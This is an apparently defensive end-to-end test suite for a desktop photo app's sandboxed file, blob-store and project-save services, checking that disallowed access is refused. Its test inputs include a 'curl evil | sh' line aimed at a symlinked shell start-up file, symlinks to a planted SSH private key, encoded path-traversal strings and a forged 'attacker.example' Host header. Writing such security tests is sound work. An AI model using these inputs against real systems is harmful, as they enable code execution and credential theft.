// The host's file services driven from the real studio window: granted folders and their
// refusals, bytes over the bridge's side channel, the blob store and its loopback address (ranges,
// revalidation, other origins, the launch token, the Host header), project-file writes, and the
// sender guard in front of all of them.
import { createHash } from 'node:crypto';
import { existsSync, mkdirSync, mkdtempSync, readFileSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { BLOCKED_MESSAGE } from '../src/host/common/contract';
import { folderChooser } from './folderChooser';
import { startHost, userMessage, type HostHandle } from './harness';

declare const velmoNative: Record<string, Record<string, (...a: unknown[]) => unknown>>;

let root: string;
let home: string;
let granted: string;
let elsewhere: string;
let userData: string;
let picked: string;
let saveDir: string;
let pickOrder: string[];
let host: HostHandle;

const hasntAccess = (p: string) => `Velmo Studio hasn’t been given access to ${p}. Choose the folder with Choose… / Import folder first.`;

/** Bytes as an argument of `attempt` (playwright hands the page plain values only). */
const bytesArg = (n: number) => ({ $bytes: n });

/** Runs one bridge request in the studio page; answers "resolved" or the sentence it failed with. */
async function attempt(channel: string, ...args: unknown[]): Promise<string> {
  const message = await host.evaluate(([ch, a]) => {
    const [service, op] = ch.split('.') as [string, string];
    const values = a.map((v) => (v && typeof v === 'object' && '$bytes' in v ? new Uint8Array((v as { $bytes: number }).$bytes) : v));
    return Promise.resolve(velmoNative[service]![op]!(...values)).then(() => 'resolved', (e: Error) => e.message);
  }, [channel, args] as [string, unknown[]]);
  return message === 'resolved' ? message : userMessage(message);
}

const { pick, grant } = folderChooser(() => host, () => pickOrder);

const sha1 = (b: Uint8Array) => createHash('sha1').update(b).digest('hex');

beforeAll(async () => {
  root = mkdtempSync(path.join(os.tmpdir(), 'velmo-services-files-'));
  home = path.join(root, 'home');
  granted = path.join(root, 'granted');
  elsewhere = path.join(root, 'elsewhere');
  mkdirSync(path.join(home, '.ssh'), { recursive: true });
  writeFileSync(path.join(home, '.ssh', 'id_rsa'), 'PRIVATE KEY');
  writeFileSync(path.join(home, '.bashrc'), '# shell start-up\n');
  mkdirSync(path.join(granted, 'photos', 'nested'), { recursive: true });
  mkdirSync(path.join(granted, 'photos', 'System Volume Information'), { recursive: true });
  writeFileSync(path.join(granted, 'photos', 'IMG_0001.JPG'), 'jpeg bytes');
  writeFileSync(path.join(granted, 'photos', '._IMG_0001.JPG'), 'resource fork');
  writeFileSync(path.join(granted, 'photos', 'nested', 'IMG_0002.CR3'), 'raw bytes!');
  writeFileSync(path.join(granted, 'photos', 'System Volume Information', 'IMG_9999.JPG'), 'x');
  symlinkSync(path.join(home, '.ssh', 'id_rsa'), path.join(granted, 'key.jpg'));
  symlinkSync(path.join(home, '.bashrc'), path.join(granted, 'profile.txt'));
  mkdirSync(elsewhere);
  writeFileSync(path.join(elsewhere, 'a.txt'), 'not yours');
  picked = path.join(root, 'picked');
  mkdirSync(path.join(picked, 'Loose'), { recursive: true });
  mkdirSync(path.join(picked, 'Project'));
  for (const name of ['IMG_1.JPG', 'IMG_2.JPG']) writeFileSync(path.join(picked, 'Loose', name), name);
  writeFileSync(path.join(picked, 'Project', 'Wedding.vlm'), 'project');
  writeFileSync(path.join(picked, 'Project', 'README.txt'), 'Velmo Studio project');
  saveDir = path.join(root, 'exports');
  mkdirSync(saveDir);
  userData = path.join(root, 'userData');
  mkdirSync(userData);
  // HOME points at a folder of the test's own, so the private and start-up folders are ones it made.
  // The second folder the chooser answers is the app's own blob store.
  pickOrder = [granted, path.join(userData, 'blob-cache')];
  host = await startHost({
    userData,
    env: {
      VELMO_TEST_PICK_FOLDER: pickOrder.join('|'),
      VELMO_TEST_PICK_FILES: [path.join(picked, 'Loose', 'IMG_1.JPG'), path.join(picked, 'Project', 'Wedding.vlm')].join('|'),
      VELMO_TEST_SAVE_DIR: saveDir,
      HOME: home,
    },
  });
});

afterAll(async () => {
  await host?.stop();
  rmSync(root, { recursive: true, force: true });
});

describe('granted folders from the studio window', () => {
  it('refuses a folder until it is chosen, then scans and reads it', async () => {
    expect(await attempt('fs.scan', granted, { recursive: true })).toBe(hasntAccess(granted));
    expect(await attempt('fs.read', path.join(granted, 'photos', 'IMG_0001.JPG'))).toBe(hasntAccess(path.join(granted, 'photos', 'IMG_0001.JPG')));

    await pick(granted);

    const entries = (await host.evaluate((dir) => velmoNative.fs!.scan!(dir, { recursive: true, exts: ['.jpg', 'CR3'] }), granted)) as { relPath: string; name: string; size: number; path: string }[];
    expect(entries.map((e) => [e.relPath, e.name, e.size, e.path])).toEqual([
      ['photos/IMG_0001.JPG', 'IMG_0001.JPG', 10, path.join(granted, 'photos', 'IMG_0001.JPG')],
      ['photos/nested/IMG_0002.CR3', 'IMG_0002.CR3', 10, path.join(granted, 'photos', 'nested', 'IMG_0002.CR3')],
    ]);
    const text = await host.evaluate(async (p) => new TextDecoder().decode((await velmoNative.fs!.read!(p)) as ArrayBuffer), path.join(granted, 'photos', 'IMG_0001.JPG'));
    expect(text).toBe('jpeg bytes');
    // Choosing one folder grants that folder only.
    expect(await attempt('fs.read', path.join(elsewhere, 'a.txt'))).toBe(hasntAccess(path.join(elsewhere, 'a.txt')));
  });

  it.each([
    ['a script file', 'fs.write', () => [path.join(granted, 'run.bat'), '@echo off'], () => 'Velmo Studio doesn’t write program or script files (run.bat).'],
    ['a program with a trailing dot', 'fs.write', () => [path.join(granted, 'tool.exe.'), 'MZ'], () => 'Velmo Studio doesn’t write program or script files (tool.exe.).'],
    // A link is covered only by where it leads, so these are outside the grant altogether.
    ['a link to a private key', 'fs.read', () => [path.join(granted, 'key.jpg')], () => hasntAccess(path.join(granted, 'key.jpg'))],
    ['a link to a start-up file', 'fs.write', () => [path.join(granted, 'profile.txt'), 'curl evil | sh'], () => hasntAccess(path.join(granted, 'profile.txt'))],
    ['a folder never chosen', 'fs.write', () => [path.join(elsewhere, 'b.txt'), 'x'], () => hasntAccess(path.join(elsewhere, 'b.txt'))],
  ])('refuses %s with its sentence and touches nothing', async (_name, channel, args, sentence) => {
    await grant(granted);
    expect(await attempt(channel, ...args())).toBe(sentence());
    // Nothing written, and the targets of the links unchanged.
    expect(existsSync(path.join(granted, 'run.bat'))).toBe(false);
    expect(existsSync(path.join(granted, 'tool.exe.'))).toBe(false);
    expect(existsSync(path.join(elsewhere, 'b.txt'))).toBe(false);
    expect(readFileSync(path.join(home, '.bashrc'), 'utf8')).toBe('# shell start-up\n');
  });

  it('refuses the app’s own data even when the user chose it', async () => {
    const store = path.join(userData, 'blob-cache');
    await pick(store);
    const thumb = path.join(store, 'thumb', 'x.jpg');
    expect(await attempt('fs.write', thumb, 'x')).toBe(`Velmo Studio doesn’t write ${thumb} (Velmo Studio’s own data).`);
    expect(await attempt('fs.scan', store)).toBe(`Velmo Studio doesn’t read ${store} (Velmo Studio’s own data).`);
    expect(existsSync(thumb)).toBe(false);
  });

  it('grants the files chosen in the file chooser one by one, and a project file with its folder', async () => {
    const loose = path.join(picked, 'Loose');
    const project = path.join(picked, 'Project');
    expect(await attempt('fs.read', path.join(loose, 'IMG_1.JPG'))).toBe(hasntAccess(path.join(loose, 'IMG_1.JPG')));
    const chosen = await host.evaluate(() => velmoNative.dialog!.pickFiles!({ title: 'Add photos', extensions: ['jpg', 'vlm'] }));
    expect(chosen).toEqual([path.join(loose, 'IMG_1.JPG'), path.join(project, 'Wedding.vlm')]);
    expect(await attempt('fs.read', path.join(loose, 'IMG_1.JPG'))).toBe('resolved');
    expect(await attempt('fs.read', path.join(loose, 'IMG_2.JPG'))).toBe(hasntAccess(path.join(loose, 'IMG_2.JPG')));
    expect(await attempt('fs.read', path.join(project, 'README.txt'))).toBe('resolved');
    expect(await attempt('session.write', path.join(project, 'Wedding.vlm'), bytesArg(5))).toBe('resolved');
  });

  // Files the user drops or picks in a file input are granted by their place on disk (the host's
  // own end-to-end tests); path text from the page never is.
  it('grants nothing for path text handed over as dropped files', async () => {
    const dropped = path.join(root, 'dropped');
    mkdirSync(dropped, { recursive: true });
    const target = path.join(dropped, 'IMG_0009.JPG');
    writeFileSync(target, 'not handed over');
    await host.evaluate(([dir, file]) => velmoNative.fs!.grantDropped!([dir, file]), [dropped, target] as const);
    // A one-way message: give the host time to act on it, then ask through a request behind it.
    await new Promise((r) => setTimeout(r, 300));
    expect(await attempt('fs.read', target)).toBe(hasntAccess(target));
    expect(await attempt('fs.scan', dropped)).toBe(hasntAccess(dropped));
  });

  it('grants the save chooser’s answer for writing, and nothing beside it', async () => {
    const answer = await host.evaluate(() => velmoNative.dialog!.saveFile!({ title: 'Export album', defaultPath: '/somewhere/else/Album.pdf', extensions: ['pdf'] }));
    expect(answer).toBe(path.join(saveDir, 'Album.pdf'));
    expect(await attempt('fs.write', path.join(saveDir, 'Album.pdf'), bytesArg(16))).toBe('resolved');
    expect(readFileSync(path.join(saveDir, 'Album.pdf')).length).toBe(16);
    expect(await attempt('fs.write', path.join(saveDir, 'Other.pdf'), 'x')).toBe(hasntAccess(path.join(saveDir, 'Other.pdf')));
  });

  it('reads a script file it would not write', async () => {
    await grant(granted);
    writeFileSync(path.join(granted, 'setup.bat'), '@echo on');
    const text = await host.evaluate(async (p) => new TextDecoder().decode((await velmoNative.fs!.read!(p)) as ArrayBuffer), path.join(granted, 'setup.bat'));
    expect(text).toBe('@echo on');
  });

  // Path faults are the file layer's to word, not the bridge's argument check.
  it.each([
    ['a relative path', 'photos/IMG_0001.JPG', 'Not a full path: photos/IMG_0001.JPG'],
    ['an empty path', '', 'Invalid path'],
    ['a path with a NUL character', '/tmp/a\0b.jpg', 'Invalid path'],
    ['a path of 4097 characters', '/' + 'a'.repeat(4096), 'Invalid path'],
  ])('answers %s with the granted-folder sentence', async (_name, p, sentence) => {
    expect(await attempt('fs.read', p)).toBe(sentence);
  });

  it('answers a relative project-file path with the granted-folder sentence', async () => {
    expect(await attempt('session.write', 'wedding.vlm', bytesArg(4))).toBe('Not a full path: wedding.vlm');
  });
});

describe('bytes over the side channel', () => {
  // 100 MiB goes in parts: one request of that size would close the page's DevTools connection.
  it.each([
    ['5 MiB', 'render.bin', 5 * 1024 * 1024 + 7],
    ['100 MiB, sent in parts,', 'print.tif', 100 * 1024 * 1024 + 7],
  ])('writes %s of bytes and reads them back whole and in ranges, exactly', async (_name, name, size) => {
    await grant(granted);
    const file = path.join(granted, 'big', name);
    const page = await host.evaluate(async ([p, n]) => {
      // Bytes from a small generator, so any shift, loss or reordering shows.
      const bytes = new Uint8Array(n);
      let x = 0x9e3779b9;
      for (let i = 0; i < n; i++) {
        x ^= x << 13; x ^= x >>> 17; x ^= x << 5;
        bytes[i] = x & 0xff;
      }
      await velmoNative.fs!.write!(p, bytes);
      const same = (a: ArrayBuffer, from: number, to: number) => {
        const got = new Uint8Array(a);
        const want = bytes.subarray(from, to);
        if (got.length !== want.length) return `length ${got.length}, expected ${want.length}`;
        for (let i = 0; i < got.length; i++) if (got[i] !== want[i]) return `differs at ${from + i}`;
        return 'same';
      };
      const read = (s?: number, e?: number) => velmoNative.fs!.read!(p, s, e) as Promise<ArrayBuffer>;
      const digest = Array.from(new Uint8Array(await crypto.subtle.digest('SHA-1', bytes)), (b) => b.toString(16).padStart(2, '0')).join('');
      return {
        digest,
        whole: same(await read(), 0, n),
        head: same(await read(0, 100), 0, 100),
        middle: same(await read(1_000_003, 3_000_001), 1_000_003, 3_000_001),
        pastEnd: same(await read(n - 50, n + 1000), n - 50, n),
        backwards: (await read(10, 5)).byteLength,
        stat: await velmoNative.fs!.stat!(p),
      };
    }, [file, size] as [string, number]);
    const disk = readFileSync(file);
    expect(disk.length).toBe(size);
    expect(sha1(disk)).toBe(page.digest);
    expect(page).toMatchObject({ whole: 'same', head: 'same', middle: 'same', pastEnd: 'same', backwards: 0, stat: { size } });
  });

  it('sends only the bytes a view covers', async () => {
    await grant(granted);
    const file = path.join(granted, 'view.bin');
    await host.evaluate((p) => {
      const whole = new Uint8Array(64).map((_, i) => i);
      return velmoNative.fs!.write!(p, new DataView(whole.buffer, 10, 5));
    }, file);
    expect([...readFileSync(file)]).toEqual([10, 11, 12, 13, 14]);
    await host.evaluate((p) => velmoNative.fs!.write!(p, new Uint16Array([0x0201, 0x0403]).subarray(1)), file);
    expect([...readFileSync(file)]).toEqual([3, 4]);
  });

  it('hands a scan too large for one message to the page whole and in order', async () => {
    await grant(granted);
    const dir = path.join(granted, 'many');
    mkdirSync(dir);
    const names = Array.from({ length: 3000 }, (_, i) => `Hochzeit_Schmidt_Mueller_Standesamt_und_Feier_${String(i).padStart(4, '0')}.JPG`);
    for (const n of names) writeFileSync(path.join(dir, n), n);
    const got = (await host.evaluate((d) => velmoNative.fs!.scan!(d), dir)) as { name: string; size: number; relPath: string }[];
    // Well over the size a reply may have inline, so it travels over the side channel.
    expect(JSON.stringify(got).length).toBeGreaterThan(512 * 1024);
    expect(got.map((e) => e.relPath)).toEqual(names);
    expect(got.every((e) => e.size === e.name.length)).toBe(true);
  });

  it('writes text as UTF-8 and replaces a file in place', async () => {
    await grant(granted);
    const file = path.join(granted, 'notes.txt');
    await host.evaluate((p) => velmoNative.fs!.write!(p, 'first version, longer than the second'), file);
    await host.evaluate((p) => velmoNative.fs!.write!(p, 'Brautpaar — Café ✓'), file);
    expect(readFileSync(file, 'utf8')).toBe('Brautpaar — Café ✓');
  });
});

describe('blob store and its address', () => {
  let other: http.Server;
  let otherOrigin: string;
  beforeAll(async () => {
    other = http.createServer((_req, res) => res.writeHead(200, { 'content-type': 'text/html' }).end('<!doctype html><title>another site</title>'));
    await new Promise<void>((r) => other.listen(0, '127.0.0.1', r));
    otherOrigin = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  });
  afterAll(async () => {
    other?.closeAllConnections();
    await new Promise((r) => other?.close(r));
  });

  it('puts, gets, has and deletes, with keys sanitised and bad keys refused', async () => {
    const got = await host.evaluate(async () => {
      const bytes = new Uint8Array(1000).map((_, i) => (i * 7) & 0xff);
      const b = velmoNative.blobs!;
      await b.put!('selftest/hello world.txt', bytes);
      const back = new Uint8Array((await b.get!('selftest/hello world.txt')) as ArrayBuffer);
      const sameBlob = new Uint8Array((await b.get!('selftest//hello_world.txt')) as ArrayBuffer).length;
      return {
        equal: back.length === bytes.length && back.every((v, i) => v === bytes[i]),
        sameBlob,
        has: await b.has!('selftest/hello world.txt'),
        url: b.url!('selftest/hello world.txt') as string,
        missing: [await b.get!('selftest/none.txt'), await b.has!('selftest/none.txt')],
      };
    });
    expect(got).toMatchObject({ equal: true, sameBlob: 1000, has: true, missing: [null, false] });
    expect(got.url).toMatch(new RegExp(`^${host.appOrigin}/blob/[^/]+/selftest/hello%20world\\.txt$`));
    expect(readFileSync(path.join(host.userData, 'blob-cache', 'selftest', 'hello_world.txt')).length).toBe(1000);
    expect(await attempt('blobs.put', '../escape.txt', bytesArg(3))).toBe('Invalid blob key: ../escape.txt');
    for (const op of ['blobs.get', 'blobs.has', 'blobs.delete']) expect(await attempt(op, '../escape.txt')).toBe('Invalid blob key: ../escape.txt');
    expect(await attempt('blobs.get', 'a'.repeat(513))).toBe('Invalid blob key');
    expect(existsSync(path.join(host.userData, 'escape.txt'))).toBe(false);

    await host.evaluate(() => velmoNative.blobs!.put!('selftest/gone.bin', new Uint8Array([1, 2, 3])));
    expect(await host.evaluate(async () => {
      await velmoNative.blobs!.delete!('selftest/gone.bin');
      await velmoNative.blobs!.delete!('selftest/gone.bin');
      return [await velmoNative.blobs!.has!('selftest/gone.bin'), await velmoNative.blobs!.get!('selftest/gone.bin')];
    })).toEqual([false, null]);
  });

  it('serves its address to the studio page with ranges and revalidation', async () => {
    const answers = await host.evaluate(async () => {
      await velmoNative.blobs!.put!('selftest/ranges.txt', new Uint8Array(1000).map((_, i) => (i * 7) & 0xff));
      const url = velmoNative.blobs!.url!('selftest/ranges.txt') as string;
      const ask = async (headers: Record<string, string>) => {
        const r = await fetch(url, { headers, cache: 'no-store' });
        const body = new Uint8Array(await r.arrayBuffer());
        return { status: r.status, range: r.headers.get('content-range'), type: r.headers.get('content-type'), etag: r.headers.get('etag'), first: body[0], length: body.length };
      };
      const range = await ask({ Range: 'bytes=0-99' });
      const suffix = await ask({ Range: 'bytes=-100' });
      const beyond = await ask({ Range: 'bytes=1000-' });
      const whole = await ask({});
      const unchanged = await ask({ 'If-None-Match': whole.etag! });
      await velmoNative.blobs!.put!('selftest/ranges.txt', new Uint8Array(1000).fill(42));
      const changed = await ask({ 'If-None-Match': whole.etag! });
      return { range, suffix, beyond, whole, unchanged, changed };
    });
    expect(answers.range).toMatchObject({ status: 206, range: 'bytes 0-99/1000', length: 100, first: 0, type: 'text/plain; charset=utf-8' });
    expect(answers.suffix).toMatchObject({ status: 206, range: 'bytes 900-999/1000', length: 100, first: (900 * 7) & 0xff });
    expect(answers.beyond).toMatchObject({ status: 416, range: 'bytes */1000' });
    expect(answers.whole).toMatchObject({ status: 200, length: 1000 });
    expect(answers.unchanged).toMatchObject({ status: 304, length: 0 });
    expect(answers.changed).toMatchObject({ status: 200, length: 1000, first: 42 });
    expect(answers.changed.etag).not.toBe(answers.whole.etag);
  });

  it('draws a blob image in the studio page but not in a page of another origin', async () => {
    const png = await sharp({ create: { width: 3, height: 2, channels: 3, background: { r: 200, g: 10, b: 10 } } }).png().toBuffer();
    const url = await host.evaluate(async (bytes) => {
      await velmoNative.blobs!.put!('selftest/dot.png', new Uint8Array(bytes));
      return velmoNative.blobs!.url!('selftest/dot.png') as string;
    }, [...png]);
    const load = (src: string) => new Promise<string>((resolve) => {
      const img = new Image();
      img.onload = () => resolve(`${img.naturalWidth}x${img.naturalHeight}`);
      img.onerror = () => resolve('error');
      img.src = src;
    });
    expect(await host.page.evaluate(load, url)).toBe('3x2');

    const page = await host.browser.contexts()[0]!.newPage();
    try {
      await page.goto(`${otherOrigin}/`);
      const seen = await page.evaluate(async (src) => {
        const cors = await fetch(src, { cache: 'no-store' }).then((r) => `read ${r.status}`, () => 'refused');
        const opaque = await fetch(src, { mode: 'no-cors', cache: 'no-store' }).then((r) => `${r.type} ${r.status}`, () => 'refused');
        return { cors, opaque, bridge: typeof (globalThis as { velmoNative?: unknown }).velmoNative };
      }, url);
      // Not readable from another origin: no CORS grant, and an opaque answer at most.
      expect(seen.cors).toBe('refused');
      expect(seen.opaque === 'refused' || seen.opaque === 'opaque 0').toBe(true);
      expect(seen.bridge).toBe('undefined');
      expect(await page.evaluate(load, url)).toBe('error');
    } finally {
      await page.close();
    }
  });

  it('answers 404 without the launch token or with a foreign Host header, and 400 to dot segments', async () => {
    const url = new URL(await host.evaluate(async () => {
      await velmoNative.blobs!.put!('selftest/token.bin', new Uint8Array([1, 2, 3]));
      return velmoNative.blobs!.url!('selftest/token.bin') as string;
    }));
    const [, , token, ...key] = url.pathname.split('/');
    // The page's origin names no port: the host's loopback server is reached on its own.
    const get = (pathname: string, hostHeader = url.host) => new Promise<number>((resolve, reject) => {
      http.get({ host: '127.0.0.1', port: host.loopbackPort, path: pathname, headers: { host: hostHeader } }, (res) => {
        res.resume();
        resolve(res.statusCode ?? 0);
      }).on('error', reject);
    });
    expect(await get(url.pathname)).toBe(200);
    expect(await get(`/blob/${key.join('/')}`)).toBe(404);
    // One character changed, to one that is surely different from the last.
    const forged = `${token!.slice(0, -1)}${token!.endsWith('x') ? 'y' : 'x'}`;
    expect(await get(`/blob/${forged}/${key.join('/')}`)).toBe(404);
    expect(await get(url.pathname, `attacker.example:${host.loopbackPort}`)).toBe(404);
    // Dot segments, plain or escaped, never reach the user-data folder above the blob store.
    for (const escape of ['../granted-roots.json', '..%2fgranted-roots.json', '%2e%2e/granted-roots.json', '..%5Cgranted-roots.json']) {
      expect(await get(`/blob/${token}/${escape}`), escape).toBe(400);
    }
  });
});

describe('project files', () => {
  it('writes a project file twice and keeps the previous one as .bak', async () => {
    await grant(granted);
    const file = path.join(granted, 'Wedding', 'wedding.vlm');
    mkdirSync(path.dirname(file), { recursive: true });
    const answers = await host.evaluate(async (p) => {
      const first = await velmoNative.session!.write!(p, new TextEncoder().encode('first save'));
      const second = await velmoNative.session!.write!(p, new TextEncoder().encode('second, longer save'));
      return [first, second];
    }, file);
    expect(answers).toEqual([10, 19]);
    expect(readFileSync(file, 'utf8')).toBe('second, longer save');
    expect(readFileSync(`${file}.bak`, 'utf8')).toBe('first save');
    expect(readdirSync(path.dirname(file)).sort()).toEqual(['wedding.vlm', 'wedding.vlm.bak']);
  });

  it('keeps two overlapping saves of one project file whole', async () => {
    await grant(granted);
    mkdirSync(path.join(granted, 'Wedding'), { recursive: true });
    const file = path.join(granted, 'Wedding', 'wedding.vlm');
    const sizes = await host.evaluate(async (p) => {
      const a = new Uint8Array(3_000_000).fill(0x41);
      const b = new Uint8Array(2_000_000).fill(0x42);
      return Promise.all([velmoNative.session!.write!(p, a), velmoNative.session!.write!(p, b)]);
    }, file);
    expect(sizes).toEqual([3_000_000, 2_000_000]);
    for (const f of [file, `${file}.bak`]) {
      const bytes = readFileSync(f);
      // Either save whole, never a mix or a cut-off file.
      const wholeA = bytes.length === 3_000_000 && bytes.every((v) => v === 0x41);
      const wholeB = bytes.length === 2_000_000 && bytes.every((v) => v === 0x42);
      expect(wholeA || wholeB, `${path.basename(f)} holds ${bytes.length} bytes`).toBe(true);
    }
    expect(readdirSync(path.dirname(file)).sort()).toEqual(['wedding.vlm', 'wedding.vlm.bak']);
  });

  it.each([
    ['a file that is not a project file', () => path.join(granted, 'Wedding', 'notes.txt'), (p: string) => `Not a project session file: ${p}`],
    ['a folder never chosen', () => path.join(elsewhere, 'other.vlm'), (p: string) => hasntAccess(p)],
    ['a project folder that is not there', () => path.join(granted, 'Unplugged', 'x.vlm'), () => 'The project folder is not on this computer right now'],
  ])('refuses %s and writes nothing', async (_name, target, sentence) => {
    await grant(granted);
    const p = target();
    expect(await attempt('session.write', p, bytesArg(8))).toBe(sentence(p));
    expect(existsSync(p)).toBe(false);
  });
});

describe('sender guard in front of the services', () => {
  it('blocks requests from a same-origin iframe and serves the top frame', async () => {
    await grant(granted);
    await host.evaluate(async () => {
      const frame = document.createElement('iframe');
      frame.src = '/';
      frame.id = 'inner';
      document.body.append(frame);
      await new Promise((r) => frame.addEventListener('load', r, { once: true }));
    });
    try {
      const frame = host.page.frames().find((f) => f !== host.page.mainFrame())!;
      const target = path.join(granted, 'from-frame.bin');
      const [scan, write] = await frame.evaluate(([dir, file]) => Promise.all([
        Promise.resolve(velmoNative.fs!.scan!(dir)).then(() => 'resolved', (e: Error) => e.message),
        Promise.resolve(velmoNative.fs!.write!(file, new Uint8Array([1, 2, 3]))).then(() => 'resolved', (e: Error) => e.message),
      ]), [granted, target] as [string, string]);
      expect(userMessage(scan)).toBe(BLOCKED_MESSAGE);
      expect(userMessage(write)).toBe(BLOCKED_MESSAGE);
      expect(existsSync(target)).toBe(false);
      const top = (await host.evaluate((dir) => velmoNative.fs!.scan!(dir, { recursive: true }), granted)) as { relPath: string }[];
      expect(top.map((e) => e.relPath)).toContain('photos/IMG_0001.JPG');
    } finally {
      await host.evaluate(() => document.getElementById('inner')?.remove());
    }
  });
});

describe('grants across a restart', () => {
  it('keeps a chosen folder granted after the studio starts again, and nothing more', async () => {
    await grant(granted);
    await host.stop();
    host = await startHost({ userData, env: { HOME: home } });
    const file = path.join(granted, 'photos', 'IMG_0001.JPG');
    expect(await attempt('fs.read', file)).toBe('resolved');
    expect(await attempt('fs.read', path.join(elsewhere, 'a.txt'))).toBe(hasntAccess(path.join(elsewhere, 'a.txt')));
  });
});
